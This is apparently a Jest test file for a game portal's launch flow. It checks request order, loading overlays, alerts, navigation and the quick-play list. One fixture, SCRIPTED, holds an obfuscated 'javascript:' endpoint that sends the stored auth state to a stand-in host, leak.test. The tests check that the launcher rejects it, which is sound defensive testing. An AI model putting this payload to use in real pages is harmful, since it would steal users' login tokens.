import { API_URL, AUTH_URL } from '../../constants';
import { setAccessTokenSuccess } from '../../store/auth/actions';
import type { GameAccount, GameItem } from '../../types';
import { saveInfoGameIdHandler } from '../../store/game/actions';
import { requestTable, settle, type RequestTable } from '../../testing/requestTable';
import { runDirectGameLaunch, runGameLaunch, type GameLaunchOptions, type LaunchDeps } from './launchRoad';

jest.mock('../../services/deviceInfo', () => jest.requireActual('../../testing/serviceFakes').deviceInfo);
jest.mock('../../services/analytics', () => jest.requireActual('../../testing/serviceFakes').analytics);
jest.mock('../../services/nimbetLogin', () => jest.requireActual('../../testing/serviceFakes').nimbetLogin);

const table = requestTable();

const TOKEN = 'tok-1';
const GAME: GameItem = { id: 'g1', appId: '1001', name: 'Ember Knight', endpoints: [{ endpoint: 'https://games.test/ember/' }] };
// Read by the browser as "javascript:": a space before it and a tab inside the scheme.
const SCRIPTED: GameItem = { ...GAME, endpoints: [{ endpoint: ' Java\tScript:fetch("https://leak.test/?" + localStorage["persist:auth"])' }] };
const GAME_WITH_QUERY: GameItem = { ...GAME, endpoints: [{ endpoint: 'https://games.test/ember/?lang=en' }] };
const ONE: GameAccount = { sub: 'ga_1', sig: 's+1/=', name: 'Main', extra: { uuid: '11', provider: 'google' } };
const TWO: GameAccount = { sub: 'ga_2', sig: 's2', name: 'Alt', extra: { uuid: '22', provider: 'guest' } };
const CODE = { err: 0, result: { code: 'c-9', app_uid: 'au-9', redirect_uri: '' } };
const FIXED = '&platform=tavrel&sdk-platform-handler=korvanta';

const detailUrl = (id: string) => `${API_URL}/v1/user/games/${id}`;
const accountsUrl = `${AUTH_URL}/accounts?app_id=1001&access_token=${TOKEN}`;
const codeUrl = (sub = '', sig = '') =>
  `${AUTH_URL}/exchange?app_id=1001&from=portal&access_token=${TOKEN}&external_uid=${sub}&external_sig=${encodeURIComponent(sig)}`;
const PLAY = { method: 'POST', url: `${API_URL}/v1/user/games/play`, body: { game_id: ['g1'] } };
const get = (url: string) => ({ method: 'GET', url });

type Replies = { detail?: unknown; accounts?: unknown; code?: unknown };

function fakeNetwork(h: RequestTable, { detail = { game: GAME }, accounts = { err: 0, result: { accounts: [ONE] } }, code = CODE }: Replies) {
  if (detail === 'fail') h.network.onGet(/\/v1\/user\/games\//).reply(500, { error: 'down' });
  else h.network.onGet(/\/v1\/user\/games\//).reply(200, detail);
  h.network.onGet(/\/accounts\?/).reply(200, accounts);
  h.network.onGet(/\/exchange\?/).reply(200, code);
  h.network.onPost(/\/v1\/user\/games\/play/).reply(200, {});
}

/** The road's effects, in the order they happened. */
function fakeDeps(h: RequestTable) {
  const log: unknown[] = [];
  const deps: LaunchDeps = {
    dispatch: h.store.dispatch,
    showLoading: () => log.push('show'),
    hideLoading: () => log.push('hide'),
    alert: (kind) => log.push(['alert', kind]),
    track: (event) => log.push(['track', event.eventName]),
    navigate: (name, params) => log.push(['navigate', name, params]),
    push: (name, params) => log.push(['push', name, params]),
    setParams: (params) => log.push(['setParams', params]),
  };
  return { deps, log };
}

const click = { eventName: 'game_click', params: {} };
const accountError = jest.fn();

type Row = {
  caller: string;
  options: GameLaunchOptions;
  replies?: Replies;
  requests: object[];
  log: unknown[];
  heldIdCleared?: boolean;
};

const player = (gameUrl: string, extra: object = {}) => ({ gameUrl, gameItem: GAME, appUid: 'au-9', ...extra });

const rows: Row[] = [
  {
    caller: 'deep link: detail, the one account, code, then play record, id emptied and player',
    options: { gameId: 'g1', clickEvent: click, sendAccount: true, onAccountError: accountError, deepLink: true },
    requests: [get(detailUrl('g1')), get(accountsUrl), get(codeUrl('ga_1', 's+1/=')), PLAY],
    log: ['show', ['track', 'game_click'], 'hide', ['setParams', { id: '' }], ['navigate', 'PlayGameScreen', player(`https://games.test/ember/?code=c-9${FIXED}`)]],
    heldIdCleared: true,
  },
  {
    caller: 'explore card: play record first, no accounts, overlay through the code',
    options: { game: GAME, clickEvent: click, recordPlayFirst: true, sendAccount: true, overlayThroughCode: true },
    replies: { accounts: { err: 0, result: { accounts: [] } } },
    requests: [PLAY, get(accountsUrl), get(codeUrl())],
    log: ['show', ['track', 'game_click'], 'hide', ['navigate', 'PlayGameScreen', player(`https://games.test/ember/?code=c-9${FIXED}`)]],
  },
  {
    caller: 'trending banner: the app id only, an endpoint with a query continues it',
    options: { game: GAME_WITH_QUERY, recordPlayFirst: true, sendAccount: false, overlayThroughCode: true },
    requests: [PLAY, get(accountsUrl), get(`${AUTH_URL}/exchange?app_id=1001&from=portal&access_token=${TOKEN}&external_uid=&external_sig=`)],
    log: ['show', 'hide', ['navigate', 'PlayGameScreen', { ...player(`https://games.test/ember/?lang=en&code=c-9${FIXED}`), gameItem: GAME_WITH_QUERY }]],
  },
  {
    caller: 'internal ad: two accounts open the account choice by push, no code exchange',
    options: { gameId: 'g1', sendAccount: true, openWith: { player: 'push', accountChoice: 'push', formShowAds: true } },
    replies: { accounts: { err: 0, result: { accounts: [ONE, TWO] } } },
    requests: [get(detailUrl('g1')), get(accountsUrl)],
    log: ['show', 'hide', 'hide', ['push', 'SelectAccountPlayGameScreen', { accountsGame: [ONE, TWO], gameInfo: GAME }]],
  },
  {
    caller: 'internal ad: the second player is pushed and marked',
    options: { gameId: 'g1', sendAccount: true, openWith: { player: 'push', accountChoice: 'push', formShowAds: true } },
    requests: [get(detailUrl('g1')), get(accountsUrl), get(codeUrl('ga_1', 's+1/=')), PLAY],
    log: ['show', 'hide', ['push', 'PlayGameScreen', player(`https://games.test/ember/?code=c-9${FIXED}`, { formShowAds: true })]],
  },
  {
    caller: 'event page: the route id is emptied before the player opens',
    options: { gameId: 'g1', clickEvent: click, sendAccount: true, clearRouteId: true },
    requests: [get(detailUrl('g1')), get(accountsUrl), get(codeUrl('ga_1', 's+1/=')), PLAY],
    log: ['show', ['track', 'game_click'], 'hide', ['setParams', { id: '' }], ['navigate', 'PlayGameScreen', player(`https://games.test/ember/?code=c-9${FIXED}`)]],
  },
  {
    caller: 'account choice: the chosen account, overlay over the code only, back home',
    options: { game: GAME, chosenAccount: TWO, sendAccount: true, overlayThroughCode: true, openWith: { backHome: true } },
    requests: [get(codeUrl('ga_2', 's2')), PLAY],
    log: ['show', 'hide', ['navigate', 'PlayGameScreen', player(`https://games.test/ember/?code=c-9${FIXED}`, { backHome: true })]],
  },
];

beforeEach(() => {
  table.store.dispatch(setAccessTokenSuccess({ access_token: TOKEN, refresh_token: 'r' }));
  accountError.mockClear();
});

test.each(rows)('$caller', async ({ options, replies = {}, requests, log, heldIdCleared }) => {
  fakeNetwork(table, replies);
  if (options.deepLink) table.store.dispatch(saveInfoGameIdHandler({ params: { gameId: 'g1' } }));
  const { deps, log: seen } = fakeDeps(table);

  runGameLaunch(deps, options);
  await settle();

  expect(table.requests).toEqual(requests);
  expect(seen).toEqual(log);
  if (heldIdCleared) expect(table.store.getState().games.gameId).toBe('');
  // Every opened game goes first in the local quick-play list.
  if (requests.length > 2 && !log.some((entry) => Array.isArray(entry) && entry[1] === 'SelectAccountPlayGameScreen')) {
    expect(table.store.getState().home.quickPlayList[0]?.id).toBe('g1');
  }
});

type EndingRow = {
  ending: string;
  options: GameLaunchOptions;
  replies?: Replies;
  requests: object[];
  log: unknown[];
  accountError?: [number, string];
};

const deepLink: GameLaunchOptions = { gameId: 'g1', sendAccount: true, onAccountError: accountError, deepLink: true };

const endings: EndingRow[] = [
  {
    ending: 'a game without an app id is coming soon, and no account is asked for',
    options: deepLink,
    replies: { detail: { game: { ...GAME, appId: '' } } },
    requests: [get(detailUrl('g1'))],
    log: ['show', 'hide', ['alert', 'comingSoon']],
  },
  {
    ending: 'a failed detail request is coming soon too',
    options: deepLink,
    replies: { detail: 'fail' },
    requests: [get(detailUrl('g1'))],
    log: ['show', 'hide', ['alert', 'comingSoon']],
  },
  {
    ending: 'an account list refused by the auth service ends with the load-fail alert',
    options: { ...deepLink, overlayThroughCode: true },
    replies: { accounts: { err: 4, result: {} } },
    requests: [get(detailUrl('g1')), get(accountsUrl)],
    log: ['show', 'hide', ['alert', 'loadFail']],
  },
  {
    ending: 'an account code goes to the host with the verification page',
    options: deepLink,
    replies: { code: { err: 11, result: { redirect_uri: 'https://verify.test/age' } } },
    requests: [get(detailUrl('g1')), get(accountsUrl), get(codeUrl('ga_1', 's+1/='))],
    log: ['show', 'hide', 'hide'],
    accountError: [11, 'https://verify.test/age'],
  },
  {
    ending: 'an account code without a host handler shows the load-fail alert',
    options: { gameId: 'g1', sendAccount: true },
    replies: { code: { err: 19, result: {} } },
    requests: [get(detailUrl('g1')), get(accountsUrl), get(codeUrl('ga_1', 's+1/='))],
    log: ['show', 'hide', 'hide', ['alert', 'loadFail']],
  },
  {
    ending: 'a code answer with neither an error nor a code shows the load-fail alert',
    options: deepLink,
    replies: { code: { err: 0, result: {} } },
    requests: [get(detailUrl('g1')), get(accountsUrl), get(codeUrl('ga_1', 's+1/='))],
    log: ['show', 'hide', 'hide', ['alert', 'loadFail']],
  },
  {
    ending: 'a game without an endpoint opens nothing',
    options: { game: { ...GAME, endpoints: [] }, recordPlayFirst: true, sendAccount: true, overlayThroughCode: true },
    requests: [],
    log: ['show', 'hide', ['alert', 'loadFail']],
  },
  {
    ending: 'a game in hand whose endpoint is a script opens nothing, as one without an endpoint',
    options: { game: SCRIPTED, recordPlayFirst: true, sendAccount: true, overlayThroughCode: true },
    requests: [],
    log: ['show', 'hide', ['alert', 'loadFail']],
  },
  {
    ending: 'a loaded detail whose endpoint is a script ends with the load-fail alert before any account',
    options: deepLink,
    replies: { detail: { game: SCRIPTED } },
    requests: [get(detailUrl('g1'))],
    log: ['show', 'hide', ['alert', 'loadFail']],
  },
];

test.each(endings)('$ending', async ({ options, replies = {}, requests, log, accountError: handed }) => {
  fakeNetwork(table, replies);
  table.store.dispatch(saveInfoGameIdHandler({ params: { gameId: 'g1' } }));
  const { deps, log: seen } = fakeDeps(table);

  runGameLaunch(deps, options);
  await settle();

  expect(table.requests).toEqual(requests);
  expect(seen).toEqual(log);
  expect(accountError.mock.calls).toEqual(handed ? [handed] : []);
  // Every ending of a deep-link launch lets the same link start the game again.
  expect(table.store.getState().games.gameId).toBe(options.deepLink ? '' : 'g1');
  expect(table.store.getState().home.quickPlayList).toEqual([]);
});

test('a failed play record only takes the overlay down early; the road goes on', async () => {
  fakeNetwork(table, {});
  table.network.onPost(/\/v1\/user\/games\/play/).reply(500, { error: 'down' });
  const { deps, log } = fakeDeps(table);
  runGameLaunch(deps, { game: GAME, recordPlayFirst: true, sendAccount: true, overlayThroughCode: true });
  await settle();
  expect(log.filter((entry) => entry === 'hide').length).toBe(2);
  expect(log.at(-1)).toEqual(['navigate', 'PlayGameScreen', player(`https://games.test/ember/?code=c-9${FIXED}`)]);
});

test('starting the same game twice leaves it once, first, in the quick-play list', async () => {
  fakeNetwork(table, {});
  const other: GameItem = { ...GAME, id: 'g2' };
  for (const game of [GAME, other, { ...GAME, name: 'renamed' }]) {
    runGameLaunch(fakeDeps(table).deps, { game, sendAccount: true, overlayThroughCode: true });
    await settle();
  }
  expect(table.store.getState().home.quickPlayList.map((entry) => [entry.id, entry.name])).toEqual([
    ['g1', 'renamed'],
    ['g2', 'Ember Knight'],
  ]);
});

describe('direct road', () => {
  const directCode = `${AUTH_URL}/exchange?app_id=1001&from=portal&access_token=${TOKEN}`;

  test.each([
    ['a code after a bare "?"', GAME, CODE, 'https://games.test/ember/?code=c-9'],
    ['the "&" rule for an endpoint with a query', GAME_WITH_QUERY, CODE, 'https://games.test/ember/?lang=en&code=c-9'],
    ['an account code opens the player with an empty code', GAME, { err: 19, result: {} }, 'https://games.test/ember/?code='],
  ])('%s', async (_name, game, reply, gameUrl) => {
    fakeNetwork(table, { code: reply });
    const { deps, log } = fakeDeps(table);
    runDirectGameLaunch(deps, game, true);
    await settle();
    expect(table.requests).toEqual([PLAY, get(directCode)]);
    expect(log).toEqual(['show', 'hide', ['navigate', 'PlayGameScreen', { gameUrl, gameItem: game }]]);
    expect(table.store.getState().home.quickPlayList[0]).toEqual(game);
  });

  test('without recordPlayFirst no play record; without an endpoint nothing at all', async () => {
    fakeNetwork(table, {});
    const first = fakeDeps(table);
    runDirectGameLaunch(first.deps, GAME, false);
    await settle();
    expect(table.requests).toEqual([get(directCode)]);

    const second = fakeDeps(table);
    runDirectGameLaunch(second.deps, { ...GAME, endpoints: undefined }, true);
    await settle();
    expect(table.requests).toHaveLength(1);
    expect(second.log).toEqual(['hide', ['alert', 'loadFail']]);
  });

  test('an endpoint that is a script ends as one without an endpoint', async () => {
    fakeNetwork(table, {});
    const { deps, log } = fakeDeps(table);
    runDirectGameLaunch(deps, SCRIPTED, true);
    await settle();
    expect(table.requests).toEqual([]);
    expect(log).toEqual(['hide', ['alert', 'loadFail']]);
  });
});
